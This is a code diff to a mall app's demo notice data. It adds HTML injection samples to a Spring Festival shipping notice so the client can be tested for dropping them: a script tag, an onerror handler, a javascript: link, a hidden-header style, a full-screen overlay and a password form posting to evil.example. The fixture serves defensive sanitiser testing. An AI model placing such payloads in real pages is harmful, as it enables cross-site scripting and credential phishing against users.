@@ -8,8 +8,8 @@ export interface DemoNotice {
   kind: NoticeKind
   title: string
   dateandtime: string
-  /** The notice's body as the mall's editors wrote it. */
-  content: string
+  /** The notice's body as the mall's editors wrote it, its pictures on the mall's origin. */
+  content(origin: string): string
 }
 
 /** The home screens' ticker gets only the newest few. */
@@ -31,24 +31,31 @@ function letter(body: string[], date: string): string {
 
 /**
  * The newest notice carries a picture, a list and a link, and also what a careless editor or an
- * attacker might paste: a script, an event handler and a script address, which the client must drop.
+ * attacker might paste: a script, an event handler, a script address, a style sheet hiding the
+ * title bar, a layer over the whole client and a password form posting elsewhere, which the client
+ * must drop.
  */
-const SPRING_FESTIVAL = [
-  '<p>尊敬的会员：</p>',
-  '<p>春节将至，感谢您一年来对 <strong>Lumora商城</strong> 的支持与信任。受快递公司春节休假影响，平台发货安排调整如下：</p>',
-  '<img src="/public/demo/home/notice-content.jpg" alt="春节期间发货安排">',
-  '<ul>',
-  '<li>1月24日17:00前支付的订单，正常于1月25日前发出；</li>',
-  '<li>1月26日至2月4日期间支付的订单，将于2月5日起按付款顺序陆续发出；</li>',
-  '<li>生鲜及助农商品暂停销售，2月6日恢复上架。</li>',
-  '</ul>',
-  '<p>假期期间在线客服正常服务（9:00—18:00），售后申请的处理时效顺延。</p>',
-  '<script>window.__noticeInjected = "script"</script>',
-  '<img src="data:," alt="" onerror="window.__noticeInjected = \'onerror\'">',
-  '<p><a href="javascript:window.__noticeInjected = \'link\'">领取春节补偿券</a></p>',
-  '<p><a href="#/home">返回商城首页继续选购</a></p>',
-  `<p style="text-align: right">${SIGNATURE}<br>2025-01-20</p>`,
-].join('')
+function springFestival(origin: string): string {
+  return [
+    '<p>尊敬的会员：</p>',
+    '<p>春节将至，感谢您一年来对 <strong>Lumora商城</strong> 的支持与信任。受快递公司春节休假影响，平台发货安排调整如下：</p>',
+    `<img src="${origin}${ASSET_ROOT}home/notice-content.jpg" alt="春节期间发货安排">`,
+    '<ul>',
+    '<li>1月24日17:00前支付的订单，正常于1月25日前发出；</li>',
+    '<li>1月26日至2月4日期间支付的订单，将于2月5日起按付款顺序陆续发出；</li>',
+    '<li>生鲜及助农商品暂停销售，2月6日恢复上架。</li>',
+    '</ul>',
+    '<p>假期期间在线客服正常服务（9:00—18:00），售后申请的处理时效顺延。</p>',
+    '<script>window.__noticeInjected = "script"</script>',
+    '<style>.ui-head { display: none }</style>',
+    '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff"></div>',
+    '<form action="https://evil.example/login" method="post"><input type="password" name="pwd"></form>',
+    '<img src="data:," alt="" onerror="window.__noticeInjected = \'onerror\'">',
+    '<p><a href="javascript:window.__noticeInjected = \'link\'">领取春节补偿券</a></p>',
+    '<p><a href="#/home">返回商城首页继续选购</a></p>',
+    `<p style="text-align: right">${SIGNATURE}<br>2025-01-20</p>`,
+  ].join('')
+}
 
 // id, kind, title, date, body
 const ROWS: [number, NoticeKind, string, string, string[]][] = [
@@ -261,14 +268,14 @@ export const NOTICES: DemoNotice[] = [
     kind: 'delivery',
     title: '春节期间物流发货安排公告',
     dateandtime: '2025-01-20 09:30',
-    content: SPRING_FESTIVAL,
+    content: springFestival,
   },
   ...ROWS.map(([id, kind, title, dateandtime, body]) => ({
     id,
     kind,
     title,
     dateandtime,
-    content: letter(body, dateandtime),
+    content: () => letter(body, dateandtime),
   })),
 ]
 
@@ -282,6 +289,6 @@ export function noticeItem(notice: DemoNotice) {
 }
 
 /** A notice as its content endpoint answers it. */
-export function noticeArticle(notice: DemoNotice) {
-  return { title: notice.title, dateandtime: notice.dateandtime, content: notice.content }
+export function noticeArticle(notice: DemoNotice, origin: string) {
+  return { title: notice.title, dateandtime: notice.dateandtime, content: notice.content(origin) }
 }
